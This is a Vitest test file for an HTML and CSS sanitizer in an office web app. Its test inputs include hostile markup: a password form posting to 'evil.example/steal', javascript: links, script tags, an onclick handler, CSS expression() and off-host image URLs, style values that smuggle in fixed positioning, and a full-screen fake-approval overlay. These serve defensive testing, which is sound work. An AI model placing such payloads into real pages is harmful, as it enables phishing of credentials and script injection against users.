// @vitest-environment node
import createDOMPurify from 'dompurify';
import { JSDOM } from 'jsdom';
import { describe, expect, it } from 'vitest';
import { cleanStyle, createSanitizer } from '../../../src/ui/sanitize';

const window = new JSDOM('').window;
const sanitize = createSanitizer(createDOMPurify(window as never), 'http://oa.example.edu:8080/services/');

/** The sanitised markup, parsed again, for questions about what is left. */
function left(html: string): Document {
  return new window.DOMParser().parseFromString(`<body>${sanitize(html)}</body>`, 'text/html');
}

describe('formatted server text', () => {
  it('keeps text and table formatting', () => {
    const html =
      '<p style="color: #c00; font-weight: bold">事由</p><table border="1"><tbody><tr><td colspan="2" align="center"><b>一</b><i>二</i><u>三</u></td></tr></tbody></table><ul><li>项</li></ul><font color="red" size="3">红</font><br>';
    const doc = left(html);
    expect(doc.querySelector('p')?.getAttribute('style')).toBe('color: #c00; font-weight: bold');
    expect(doc.querySelector('td')?.getAttribute('colspan')).toBe('2');
    expect(doc.querySelectorAll('b, i, u, li, font, br, table').length).toBe(7);
    expect(doc.body.textContent).toBe('事由一二三项红');
  });

  it.each([
    [
      'a password form',
      '<form action="http://evil.example/steal" method="post">密码<input type="password" name="p"><button>确定</button><select><option>x</option></select><textarea>t</textarea></form>',
      '密码确定',
    ],
    [
      'controls outside a form',
      '<input value="x"><button formaction="http://evil.example/">提交</button><label>标签</label>',
      '提交标签',
    ],
    [
      'frames and objects',
      '<iframe src="http://evil.example/"></iframe><object data="x"></object><embed src="x">文',
      '文',
    ],
    ['scripts and style sheets', '<script>alert(1)</script><style>body{display:none}</style>文', '文'],
    ['headings that would break the page outline', '<h1>大</h1>', '大'],
  ])('drops %s and keeps their text', (_name, html, text) => {
    const doc = left(html);
    expect(
      doc.querySelector(
        'form, input, button, select, option, textarea, label, iframe, object, embed, script, style, h1',
      ),
    ).toBeNull();
    expect(doc.body.textContent).toBe(text);
  });

  it('shows links as their text', () => {
    const doc = left(
      '<a href="http://evil.example/">离开</a><a href="#/login/">登录</a><a href="javascript:alert(1)">脚本</a><area href="x">',
    );
    expect(doc.querySelector('a, area, [href]')).toBeNull();
    expect(doc.body.textContent).toBe('离开登录脚本');
  });

  it('keeps no layer over the screen: positioning and layout styles go, formatting stays', () => {
    const doc = left(
      '<div style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999; background-color: white; color: green">已审批完成</div>' +
        '<span style="margin-top: -400px; transform: translateY(-300px); display: block; float: left">上移</span>' +
        '<p class="popup modal-in" id="app" name="x" data-view="mainView" aria-hidden="true" tabindex="0" role="dialog" onclick="alert(1)">类</p>',
    );
    expect(doc.querySelector('div')?.getAttribute('style')).toBe('background-color: white; color: green');
    expect(doc.querySelector('span')?.hasAttribute('style')).toBe(false);
    expect(doc.querySelector('p')?.attributes.length).toBe(0);
  });

  it('keeps pictures of the office server only, with their address made absolute', () => {
    const doc = left(
      '<img src="http://oa.example.edu:8080/files/a.png" alt="甲"><img src="/files/b.png"><img src="http://evil.example/c.png" alt="乙"><img src="//evil.example/d.png"><img src="http://oa.example.edu/e.png"><img src="data:image/png;base64,AAAA"><img alt="无"><img src="http://oa.example.edu:8080/f.png" srcset="http://evil.example/g.png 2x">',
    );
    expect(
      [...doc.querySelectorAll('img')].map((img) => [img.getAttribute('src'), img.getAttribute('alt')]),
    ).toEqual([
      ['http://oa.example.edu:8080/files/a.png', '甲'],
      ['http://oa.example.edu:8080/files/b.png', ''],
      ['http://oa.example.edu:8080/f.png', ''],
    ]);
    expect(doc.querySelector('[srcset]')).toBeNull();
  });

  it('never lets a picture or background of another host in through a style', () => {
    const doc = left(
      '<p style="background-color: red; background-image: url(http://evil.example/x.png); color: expression(alert(1)); font-family: \'a;position:fixed\'">x</p>',
    );
    expect(doc.querySelector('p')?.getAttribute('style')).toBe('background-color: red');
  });
});

describe('cleanStyle', () => {
  it.each([
    ['color: red; position: absolute', 'color: red'],
    ['COLOR: Red !important', 'color: Red'],
    ['color: rgb(1, 2, 3); border: 1px solid #000', 'color: rgb(1, 2, 3); border: 1px solid #000'],
    ['color: var(--f7-theme-color)', ''],
    ['font-size: 14px; font-size: 900px; font-size: 2em; font-size: 40em', 'font-size: 14px; font-size: 2em'],
    ['color: red\\;position:fixed', ''],
    ['text-align: center; vertical-align: top', 'text-align: center; vertical-align: top'],
    ['no colon here', ''],
  ])('%s', (style, kept) => {
    expect(cleanStyle(style)).toBe(kept);
  });
});
